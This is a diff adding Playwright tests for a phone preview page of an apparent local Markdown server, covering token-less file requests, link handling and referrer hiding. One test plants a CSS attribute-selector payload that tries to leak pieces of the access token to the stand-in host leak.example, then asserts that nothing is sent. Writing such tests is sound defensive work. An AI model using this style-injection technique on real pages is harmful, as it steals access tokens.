@@ -3,6 +3,7 @@ import fs from 'node:fs';
 import path from 'node:path';
 import { chromium, type Browser, type BrowserContext, type Frame, type Page } from 'playwright-core';
 import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
+import { MAX_FAILS } from '../../lan/access.ts';
 import { startTestServer, type TestServer } from './lan-harness.ts';
 
 // A 2 x 2 red PNG.
@@ -273,6 +274,62 @@ describe('phone page', () => {
     expect(await page.locator('#toast').innerText()).toBe('保存失败：无法连接到电脑');
     expect(await page.locator('#title').innerText()).toBe('a.md ●');
     expect(await page.locator('#btn-save').isEnabled()).toBe(true);
+  });
+
+  it('opens a document whose raw HTML asks the server for files without the token, and stays let in', async () => {
+    const styled = Array.from({ length: MAX_FAILS + 1 }, (_, i) => `<p style="background:url(/bg${i}.png)">背景 ${i}</p>\n`).join('\n');
+    await openPhone({ 'a.md': `# 样式\n\n${styled}\n<img srcset="/logo.png 2x">\n`, 'b.md': '# 第二篇\n' });
+    const refused: string[] = [];
+    page.on('response', (response) => {
+      if (response.status() === 401) refused.push(new URL(response.url()).pathname);
+    });
+    await openDoc('a.md');
+    await expect.poll(() => refused.length).toBeGreaterThanOrEqual(MAX_FAILS + 1);
+    await page.click('#btn-refresh');
+    await page.waitForFunction(() => document.getElementById('title')?.textContent === 'a.md');
+    await openDoc('b.md');
+    expect(await frameText()).toBe('第二篇');
+    expect(t.audits('auth-blocked')).toHaveLength(0);
+  });
+
+  it('keeps the preview when a link is tapped: anchors scroll it, web links open a new tab, others stay put', async () => {
+    const filler = Array.from({ length: 60 }, (_, i) => `第 ${i} 段。`).join('\n\n');
+    await openPhone({ 'a.md': `# 目录\n\n[跳到结尾](#结尾)\n\n[下一篇](b.md)\n\n[官网](https://example.com/页)\n\n${filler}\n\n## 结尾\n` });
+    await openDoc('a.md');
+    const tabs: string[] = [];
+    await context.route('https://example.com/**', async (route) => {
+      // The page's address holds the token: the tab opened from it is told nothing of where it came from.
+      tabs.push(`${route.request().url()} ${(await route.request().allHeaders()).referer ?? ''}`.trim());
+      return route.fulfill({ body: 'ok' });
+    });
+    await frame().locator('a', { hasText: '跳到结尾' }).click();
+    await expect.poll(() => frame().evaluate(() => window.scrollY)).toBeGreaterThan(500);
+    for (const text of ['下一篇', '官网']) await frame().locator('a', { hasText: text }).click();
+    await expect.poll(() => tabs).toEqual(['https://example.com/%E9%A1%B5']);
+    await page.waitForTimeout(300);
+    expect(frame().url()).toBe('about:srcdoc');
+    expect(await frame().locator('h1').innerText()).toBe('目录');
+    expect(await page.locator('#title').innerText()).toBe('a.md');
+  });
+
+  it('gives a document nothing of the token to read: its style cannot send it away', async () => {
+    // A received document: its own style sheet matches its image addresses against pieces of the token.
+    const probe = (piece: string) => `img[src*="${piece}"]{background-image:url(https://leak.example/${piece})}`;
+    const doc = (token: string) => `# 收到的文章\n\n<style>${[0, 8, 16, 24, 32, 40].map((at) => probe(token.slice(at, at + 8))).join('')}</style>\n\n![a](a.png)\n`;
+    await openPhone({ 'a.png': PNG, 'b.md': '# b\n' });
+    fs.writeFileSync(path.join(t.root, 'a.md'), doc(t.server.token));
+    const leaked: string[] = [];
+    await context.route('https://leak.example/**', (route) => {
+      leaked.push(route.request().url());
+      return route.fulfill({ body: '' });
+    });
+    await page.reload();
+    await page.waitForSelector('#tree .row');
+    await openDoc('a.md');
+    await expect.poll(() => frame().locator('img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(2);
+    await page.waitForTimeout(300);
+    expect(leaked).toEqual([]);
+    expect(await frame().content()).not.toContain(t.server.token);
   });
 
   it('shows the empty tree and a refused token', async () => {
